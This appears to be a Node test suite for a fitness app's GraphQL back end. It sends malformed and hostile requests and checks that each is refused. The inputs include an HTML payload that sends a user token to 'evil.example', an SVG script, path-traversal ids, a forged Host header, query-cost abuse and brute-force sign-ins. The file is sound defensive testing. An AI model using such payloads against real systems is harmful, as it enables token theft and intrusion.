// Requests an attacker (or a careless client) would send, and what the back end must do with them.
import assert from 'node:assert/strict';
import fs from 'node:fs';
import http from 'node:http';
import os from 'node:os';
import path from 'node:path';
import { afterEach, beforeEach, mock, test } from 'node:test';

import { print } from 'graphql';

import * as MUTATIONS from '../../src/foundation/graphql/generated/mutations';
import * as QUERIES from '../../src/foundation/graphql/generated/queries';
import { FREE_FAILURES } from '../src/signInLimits';
import { db, demoLogins, resetState } from '../src/state';
import { isEmail } from '../src/validate';
import { type Answer, startTestBackend } from './harness';

const backend = startTestBackend();
const { gql, base } = backend;
const production = startTestBackend(undefined, { mode: 'production' });
const webDir = fs.mkdtempSync(path.join(os.tmpdir(), 'web-build-'));
fs.writeFileSync(path.join(webDir, 'index.html'), '<!doctype html><title>app</title>');
const withWeb = startTestBackend(undefined, { testMode: true, webDir });

const ANA = demoLogins[0];
const LOGIN = 'mutation ($e: String!, $p: String!) { login(email: $e, password: $p) { token } }';
const login = (e: string, p: string) => gql(LOGIN, { e, p });
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==',
  'base64',
);
const HTML = Buffer.from('<!doctype html><script>fetch("//evil.example/?t="+localStorage.user_token)</script>');

let ana = '';
beforeEach(async () => {
  resetState();
  ana = await backend.loginDemo(0);
});
afterEach(() => {
  mock.restoreAll();
  mock.timers.reset();
});

/** A raw HTTP exchange, for what `fetch` will not send (a forged Host, a broken path). */
function raw(
  path: string,
  init: { method?: string; headers?: Record<string, string>; body?: Buffer | string } = {},
): Promise<{ status: number; headers: http.IncomingHttpHeaders; body: string }> {
  const url = new URL(base());
  return new Promise((resolve, reject) => {
    const req = http.request(
      { host: url.hostname, port: url.port, path, method: init.method ?? 'GET', headers: init.headers },
      (res) => {
        let body = '';
        res.setEncoding('utf8');
        res.on('data', (c) => (body += c));
        res.on('end', () => resolve({ status: res.statusCode ?? 0, headers: res.headers, body }));
      },
    );
    req.on('error', reject);
    req.end(init.body);
  });
}

/** An `updateUser` avatar upload as the app sends it (GraphQL multipart request). */
async function avatarUpload(bytes: Buffer, name: string, token = ana) {
  const form = new FormData();
  form.set(
    'operations',
    JSON.stringify({
      query: 'mutation ($a: Upload) { updateUser(avatar: $a) { avatar { uri } } }',
      variables: { a: null },
    }),
  );
  form.set('map', JSON.stringify({ 1: ['variables.a'] }));
  form.set('1', new Blob([new Uint8Array(bytes)]), name);
  const request = new Request(`${base()}/karvessa/graphql`, { method: 'POST', body: form });
  return {
    body: Buffer.from(await request.arrayBuffer()),
    headers: {
      'content-type': request.headers.get('content-type')!,
      authorization: `Bearer ${token}`,
      'x-graphql-yoga-csrf': '1',
    },
  };
}

async function stillServing() {
  assert.deepEqual((await gql('{ account { code } }')).data, { account: { code: 'karvessa' } });
}

const messages = (r: Answer) => (r.errors ?? []).map((e) => e.message).join(' | ');

// ---------------------------------------------------------------------------------------------
// Raw HTTP: none of these may end the process; each gets a plain answer.

for (const [name, send, status] of [
  ['a malformed percent-encoding in the path', () => raw('/%E0%A4%A'), 400],
  ['a malformed path under /static', () => raw('/static/%E0%A4%A'), 400],
  ['a NUL byte in the path', () => raw('/static/media/aquecimento.webm%00.png'), 400],
  ['a broken JSON body for the reset route', () => raw('/__reset', { method: 'POST', body: '{"account":' }), 400],
  ['an upload address that is not a stored upload', () => raw('/uploads/..%2f..%2fpackage.json'), 404],
  [
    'a 2 MB operation',
    () =>
      raw('/karvessa/graphql', {
        method: 'POST',
        headers: { 'content-type': 'application/json' },
        body: JSON.stringify({ query: '{ account { code } }', variables: { name: 'x'.repeat(2 * 1024 * 1024) } }),
      }),
    413,
  ],
] as const) {
  test(`HTTP: ${name} answers ${status} and the server goes on`, async () => {
    assert.equal((await send()).status, status);
    await stillServing();
  });
}

test('HTTP: a failing handler answers 500, is logged, and the server goes on', async () => {
  fs.writeFileSync(path.join(webDir, 'late.js'), 'console.log("built after start")');
  const logged = mock.method(console, 'error', () => undefined);
  mock.method(fs.promises, 'readFile', () => Promise.reject(Object.assign(new Error('disk gone'), { code: 'EIO' })));
  const res = await fetch(`${withWeb.base()}/late.js`);
  assert.equal(res.status, 500);
  assert.doesNotMatch(await res.text(), /disk gone|EIO/);
  assert.ok(logged.mock.calls.some((c) => c.arguments.some((a) => a instanceof Error && a.message === 'disk gone')));
  mock.restoreAll();
  assert.equal((await fetch(`${withWeb.base()}/late.js`)).status, 200);
});

test('GraphQL: an unexpected resolver failure is masked in the answer and logged', async () => {
  const logged = mock.method(console, 'error', () => undefined);
  (db.wods as { wods: unknown }).wods = null;
  const r = await gql('{ wods { id } }', {}, ana);
  assert.equal(messages(r), 'Unexpected error.');
  assert.ok(!JSON.stringify(r).includes('TypeError'));
  assert.ok(logged.mock.calls.some((c) => c.arguments.some((a) => a instanceof Error || /TypeError/.test(String(a)))));
});

// ---------------------------------------------------------------------------------------------
// Uploads

test('uploads: a page named avatar.html is refused, and nothing is stored', async () => {
  const r = await raw('/karvessa/graphql', { method: 'POST', ...(await avatarUpload(HTML, 'avatar.html')) });
  assert.match(r.body, /Envie uma imagem/);
  assert.equal(db.uploads.length, 0);
  assert.equal(db.members[0].avatar, null);
});

for (const [name, bytes] of [
  [
    'an SVG with a script, named avatar.png',
    Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'),
  ],
  ['a PDF named avatar.png', fs.readFileSync(`${__dirname}/../static/wods/plano-semanal.pdf`)],
  ['an empty file', Buffer.alloc(0)],
] as const) {
  test(`uploads: ${name} is refused`, async () => {
    const r = await raw('/karvessa/graphql', { method: 'POST', ...(await avatarUpload(bytes, 'avatar.png')) });
    assert.match(r.body, /Envie uma imagem/);
    assert.equal(db.uploads.length, 0);
  });
}

test('uploads: a picture is kept under a name of the server, served as what its bytes are, with nothing to run', async () => {
  const r = await raw('/karvessa/graphql', { method: 'POST', ...(await avatarUpload(PNG, 'avatar.html')) });
  const uri = JSON.parse(r.body).data.updateUser.avatar.uri as string;
  assert.match(uri, new RegExp(`^${base()}/uploads/[a-f0-9]{32}\\.png$`));
  const served = await fetch(uri);
  assert.equal(served.headers.get('content-type'), 'image/png');
  assert.equal(served.headers.get('x-content-type-options'), 'nosniff');
  assert.match(served.headers.get('content-security-policy') ?? '', /default-src 'none'.*sandbox/);
  assert.ok(Buffer.from(await served.arrayBuffer()).equals(PNG));
});

test('uploads: stored addresses use the configured origin, never the Host header', async () => {
  const upload = await avatarUpload(PNG, 'avatar.png');
  const r = await raw('/karvessa/graphql', {
    method: 'POST',
    body: upload.body,
    headers: { ...upload.headers, host: 'evil.example' },
  });
  assert.ok((JSON.parse(r.body).data.updateUser.avatar.uri as string).startsWith(`${base()}/uploads/`));
  const banner = await raw('/karvessa/graphql', {
    method: 'POST',
    headers: { host: 'evil.example', 'content-type': 'application/json', authorization: `Bearer ${ana}` },
    body: JSON.stringify({ query: '{ banner(code: "social") { slides { arguments cover { uri } } } }' }),
  });
  assert.ok(!banner.body.includes('evil.example'));
  assert.ok(banner.body.includes(`${base()}/static/media/`));
});

// ---------------------------------------------------------------------------------------------
// Request shape limits, batching, CSRF, introspection

const aliases = (n: number, field: (i: number) => string) =>
  Array.from({ length: n }, (_, i) => `a${i}: ${field(i)}`).join(' ');
let deep = 'id';
for (let i = 0; i < 100; i++) deep = `nextUnit { course { ${deep} } }`;
const COSTLY = `course(id: "1") { nextUnit { course { nextUnit { course { courseModules { units {
  comments { list { id message } total } id title description resume position participationType completed isFavorited
  cover { uri width height uriOriginal } poster { uri width height uriOriginal } } id title description order }
  id title description resume courseStatus } id title description resume position } id title description resume courseStatus }
  id title } id }`;

for (const [name, query, refusal] of [
  [
    '200 aliased sign-ins in one request',
    `mutation { ${aliases(200, (i) => `login(email: "${ANA.email}", password: "guess${i}") { id }`)} }`,
    /Token limit|Aliases limit/,
  ],
  ['six aliases of one field', `{ ${aliases(6, () => 'account { code }')} }`, /Aliases limit/],
  ['a 200-level nested query', `{ course(id: "1") { ${deep} } }`, /depth limit|Cost limit/i],
  ['2000 aliases of the workout list', `{ ${aliases(2000, () => 'wodsList(page: 1) { id name }')} }`, /Token limit/],
  ['a query of 1500 tokens', `{ wodsList { ${'id '.repeat(1500)} } }`, /Token limit/],
  ['a costly query within the depth, alias and token limits', `{ ${aliases(5, () => COSTLY)} }`, /Cost limit/],
] as const) {
  test(`limits: ${name} is refused before anything runs`, async () => {
    const r = await gql(query, {}, ana);
    assert.equal(r.data ?? null, null);
    assert.match(messages(r), refusal);
    // no sign-in was tried, so none counted against the member
    assert.ok((await login(ANA.email, ANA.password)).data.login.token);
  });
}

test('limits: every document the app sends stays within them', async () => {
  for (const [name, doc] of Object.entries({ ...QUERIES, ...MUTATIONS })) {
    const r = await gql(print(doc as never), {});
    assert.doesNotMatch(messages(r), /limit|Syntax Error/i, name);
  }
});

for (const [name, send, status] of [
  [
    'a batch of two operations',
    () =>
      fetch(`${base()}/karvessa/graphql`, {
        method: 'POST',
        headers: { 'content-type': 'application/json' },
        body: JSON.stringify([{ query: '{ account { code } }' }, { query: '{ account { code } }' }]),
      }),
    400,
  ],
  [
    'a form-encoded mutation (a cross-site form post)',
    () =>
      fetch(`${base()}/karvessa/graphql`, {
        method: 'POST',
        headers: { 'content-type': 'application/x-www-form-urlencoded' },
        body: new URLSearchParams({ query: `mutation { sendResetPasswordInstructions(email: "${ANA.email}") }` }),
      }),
    403,
  ],
  [
    'a text/plain operation',
    () =>
      fetch(`${base()}/karvessa/graphql`, {
        method: 'POST',
        headers: { 'content-type': 'text/plain' },
        body: JSON.stringify({ query: `mutation { sendResetPasswordInstructions(email: "${ANA.email}") }` }),
      }),
    403,
  ],
  ['a GET query without the CSRF header', () => fetch(`${base()}/karvessa/graphql?query={account{code}}`), 403],
  [
    'a multipart upload without the CSRF header',
    async () => {
      const upload = await avatarUpload(PNG, 'avatar.png');
      const { 'x-graphql-yoga-csrf': _, ...headers } = upload.headers;
      return fetch(`${base()}/karvessa/graphql`, { method: 'POST', headers, body: upload.body });
    },
    403,
  ],
] as const) {
  test(`requests: ${name} is refused (${status}) and not executed`, async () => {
    const res = await send();
    assert.equal(res.status, status);
    assert.deepEqual(db.resetRequests, []);
    assert.equal(db.uploads.length, 0);
  });
}

test('requests: a GET query with the CSRF header is answered', async () => {
  const res = await fetch(`${base()}/karvessa/graphql?query={account{code}}`, {
    headers: { 'x-graphql-yoga-csrf': '1' },
  });
  assert.deepEqual(await res.json(), { data: { account: { code: 'karvessa' } } });
});

test('introspection and GraphiQL: in test mode only, not in production', async () => {
  const INTROSPECT = '{ __schema { queryType { name } } }';
  const page = (origin: string) => fetch(`${origin}/karvessa/graphql`, { headers: { accept: 'text/html' } });
  assert.equal((await gql(INTROSPECT)).data.__schema.queryType.name, 'Query');
  assert.match(await (await page(base())).text(), /graphiql/i);
  const refused = await production.gql(INTROSPECT);
  assert.equal(refused.data ?? null, null);
  assert.match(messages(refused), /introspection/i);
  assert.doesNotMatch(await (await page(production.base())).text(), /graphiql/i);
  // and no field names are suggested to a guesser
  assert.doesNotMatch(messages(await production.gql('{ acount { code } }')), /Did you mean/);
});

// ---------------------------------------------------------------------------------------------
// Sign-in

test('sign-in: after the free failures each try waits longer, and the right password waits too', async () => {
  mock.timers.enable({ apis: ['Date'], now: Date.now() });
  const answers: string[] = [];
  for (let i = 0; i < 40; i++) answers.push(messages(await login(ANA.email, `errada${i}`)));
  const checked = answers.filter((m) => m === 'E-mail ou senha inválidos').length;
  assert.equal(checked, FREE_FAILURES.email + 1);
  assert.match(answers.at(-1)!, /Muitas tentativas/);
  assert.match(messages(await login(ANA.email, ANA.password)), /Muitas tentativas/);

  // the waits double: 1 s after the first failure over the free ones, then 2 s, 4 s
  const waits: number[] = [];
  for (let i = 0; i < 3; i++) {
    const r = await login(ANA.email, 'errada');
    waits.push((r.errors![0] as { extensions?: { retryAfter?: number } }).extensions?.retryAfter ?? 0);
    mock.timers.tick(waits[i] * 1000);
    assert.equal(messages(await login(ANA.email, 'errada')), 'E-mail ou senha inválidos');
  }
  assert.deepEqual(waits, [1, 2, 4]);
  mock.timers.tick(8000);
  assert.ok((await login(ANA.email, ANA.password)).data.login.token);
});

test('sign-in: an unknown e-mail is answered and limited exactly as a member’s', async () => {
  const answers = async (email: string) => {
    const out: string[] = [];
    for (let i = 0; i < FREE_FAILURES.email + 2; i++) out.push(messages(await login(email, 'errada')));
    return out;
  };
  assert.deepEqual(await answers('ninguem@exemplo.com'), await answers(demoLogins[1].email));
});

test('sign-in: one client failing for many e-mails is held back too', async () => {
  const answers: string[] = [];
  for (let i = 0; i <= FREE_FAILURES.client + 1; i++)
    answers.push(messages(await login(`pessoa${i}@exemplo.com`, 'errada')));
  assert.match(answers.at(-1)!, /Muitas tentativas/);
});

// ---------------------------------------------------------------------------------------------
// Text arguments

test('e-mail check: linear and plain', () => {
  for (const [address, ok] of [
    ['ana@karvessa.app', true],
    ['Ana.Souza+treino@mail.karvessa.app', true],
    ['sem-arroba', false],
    ['a@b', false],
    ['a b@c.d', false],
    ['a@@b.c', false],
    ['a@b..c', false],
    [`a@${'.'.repeat(60_000)}@`, false],
    [`${'a'.repeat(300)}@b.c`, false],
  ] as const)
    assert.equal(isEmail(address), ok, address.slice(0, 40));
});

const BIG = 'x'.repeat(100_000);
for (const [name, query, variables, auth] of [
  [
    'a 60 KB e-mail for a password reset',
    'mutation ($e: String!) { sendResetPasswordInstructions(email: $e) }',
    { e: `a@${'.'.repeat(60_000)}@` },
    false,
  ],
  [
    'a 100 KB name at sign-up',
    `mutation ($n: String!) { signUp(name: $n, lastName: "S", gender: "f", email: "novo@exemplo.com",
      password: "segredo1", passwordConfirmation: "segredo1") { id } }`,
    { n: BIG },
    false,
  ],
  ['a 100 KB name in the profile', 'mutation ($n: String) { updateUser(name: $n) { id } }', { n: BIG }, true],
  ['a 100 KB password at sign-in', LOGIN, { e: ANA.email, p: BIG }, false],
  ['a 1000-character search', 'query ($s: String) { wodsList(search: $s) { id } }', { s: 'a'.repeat(1000) }, true],
  [
    'a 1000-character id',
    'mutation ($id: ID!) { createOrRemoveFavorite(input: { targetType: workout_group, targetId: $id, targetAction: add }) { result } }',
    { id: '1'.repeat(1000) },
    true,
  ],
] as const) {
  test(`caps: ${name} is refused and nothing is stored`, async () => {
    const members = db.members.length;
    const r = await gql(query, variables, auth ? ana : undefined);
    assert.match(messages(r), /aceita no máximo \d+ caracteres/);
    assert.equal(db.members.length, members);
    assert.equal(db.members[0].name, 'Ana');
    assert.deepEqual(db.resetRequests, []);
  });
}

// ---------------------------------------------------------------------------------------------
// Sessions

const ME = '{ me { id } }';
const alive = async (token: string) => !!(await gql(ME, {}, token)).data?.me;

test('sessions: a password change ends the member’s other sessions and keeps this one', async () => {
  const phone = ana;
  const laptop = (await login(ANA.email, ANA.password)).data.login.token;
  const CHANGE =
    'mutation ($p: String, $c: String) { updateUser(password: $p, passwordConfirmation: $p, currentPassword: $c) { id } }';
  assert.equal((await gql(CHANGE, { p: 'nova-senha-1', c: ANA.password }, phone)).errors, undefined);
  assert.equal(await alive(phone), true);
  assert.equal(await alive(laptop), false);
  assert.ok((await login(ANA.email, 'nova-senha-1')).data.login.token);
});

test('sessions: deleting the account ends all of them', async () => {
  const other = (await login(ANA.email, ANA.password)).data.login.token;
  const DELETE = 'mutation ($p: String!) { deleteUserAccount(input: { password: $p }) { result } }';
  assert.ok((await gql(DELETE, { p: ANA.password }, ana)).data.deleteUserAccount.result);
  assert.deepEqual([await alive(ana), await alive(other)], [false, false]);
});

test('sessions: a month unused, or a year after sign-in, a token ends', async () => {
  const day = 24 * 60 * 60 * 1000;
  mock.timers.enable({ apis: ['Date'], now: Date.now() });
  const idle = (await login(ANA.email, ANA.password)).data.login.token;
  const used = (await login(ANA.email, ANA.password)).data.login.token;
  for (let d = 0; d < 12; d++) {
    mock.timers.tick(29 * day);
    assert.equal(await alive(used), true, `day ${(d + 1) * 29}`);
    if (d === 1) assert.equal(await alive(idle), false);
  }
  mock.timers.tick(20 * day);
  assert.equal(await alive(used), false);
});

// ---------------------------------------------------------------------------------------------
// Targets and lists

test('plans: a plan that is public to no one is not listed', async () => {
  const r = await gql('{ plans { name } }', {}, ana);
  assert.deepEqual(
    r.data.plans.map((p: { name: string }) => p.name),
    db.plans.filter((p) => p.public).map((p) => p.name),
  );
  assert.ok(db.plans.some((p) => !p.public));
});

const FAVORITE = `mutation ($t: TargetTypeEnum!, $id: ID!) {
  createOrRemoveFavorite(input: { targetType: $t, targetId: $id, targetAction: add }) { result } }`;
const COMPLETE = `mutation ($t: TargetTypeEnum!, $id: ID!, $d: String!) {
  setUserCompletion(input: { targetType: $t, targetId: $id, completionDate: $d }) { result } }`;
for (const [type, id, refusal] of [
  ['workout_group', '../../etc/passwd', 'Treino não encontrado.'],
  ['workout_group', '999', 'Treino não encontrado.'],
  ['unit', '424242', 'Conteúdo não encontrado.'],
  ['course_unit', '../1', 'Conteúdo não encontrado.'],
] as const) {
  test(`targets: a ${type} "${id}" that does not exist is neither saved nor completed`, async () => {
    const saved = db.favorites.saved.length;
    const done = db.favorites.completions.length;
    assert.equal(messages(await gql(FAVORITE, { t: type, id }, ana)), refusal);
    assert.equal(messages(await gql(COMPLETE, { t: type, id, d: '2026-01-05' }, ana)), refusal);
    assert.deepEqual([db.favorites.saved.length, db.favorites.completions.length], [saved, done]);
  });
}

const DELETE_RECORD = 'mutation ($id: ID!) { deleteAnthropometric(input: { anthropometricId: $id }) { result } }';
const NEW_WEIGHT = 'mutation ($id: ID, $w: String!) { anthropometrics(id: $id, weight: $w) { id weight } }';
for (const [name, id, who] of [
  ["another member's", '1', 2],
  ['a path for', '../1', 0],
  ['no', '999', 0],
] as const) {
  test(`body measurements: ${name} record "${id}" is neither changed nor deleted`, async () => {
    const token = who === 0 ? ana : await backend.loginDemo(who);
    const before = JSON.stringify(db.memberArea.anthropometrics);
    assert.equal(messages(await gql(NEW_WEIGHT, { id, w: '50' }, token)), 'Registro não encontrado.');
    assert.equal(messages(await gql(DELETE_RECORD, { id }, token)), 'Registro não encontrado.');
    assert.equal(JSON.stringify(db.memberArea.anthropometrics), before);
  });
}

test('body measurements: a weight that is no weight is refused and nothing is stored', async () => {
  const count = db.memberArea.anthropometrics.length;
  for (const w of ['', 'NaN', 'Infinity', '1e9', '-1', '72,5; drop', 'x'.repeat(1000)])
    assert.match(messages(await gql(NEW_WEIGHT, { w }, ana)), /peso válido|aceita no máximo/, w.slice(0, 20));
  assert.equal(db.memberArea.anthropometrics.length, count);
});
